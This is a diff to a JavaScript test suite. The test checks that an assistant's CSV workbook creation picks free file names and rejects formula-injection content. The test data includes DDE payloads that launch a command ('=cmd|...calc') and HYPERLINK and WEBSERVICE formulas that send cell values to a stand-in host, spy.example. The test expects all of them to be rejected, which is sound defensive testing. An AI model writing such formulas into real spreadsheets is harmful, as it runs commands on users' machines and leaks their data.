@@ -69,7 +69,12 @@ test('the assistant writes tables under free names, which nothing in them can le
   // Whichever is first has the name itself.
   const tables = new Set(await Promise.all([make('csv'), make('csv')]))
   expect(tables).toEqual(new Set(['_Fees_ 2026.csv', '_Fees_ 2026-2.csv'].map(name => ({ ok: true, path: join(folder, name) }))))
-  for (const content of [`a,=cmd|'/c calc'!A0`, 'a\n"=HYPERLINK(""https://spy.example/?""&A1)"', "+cmd|'/c calc'!A0"]) {
+  for (const content of [
+    `a,=cmd|'/c calc'!A0`,
+    'a\n"=HYPERLINK(""https://spy.example/?""&A1)"',
+    "+cmd|'/c calc'!A0",
+    '1, +WEBSERVICE("https://spy.example/?"&A1)',
+  ]) {
     expect(await createAiWorkbook(desk.shell, { type: 'csv', title: 'Fees', content })).toMatchObject({ ok: false })
   }
   for (const [sheetName, expected] of [
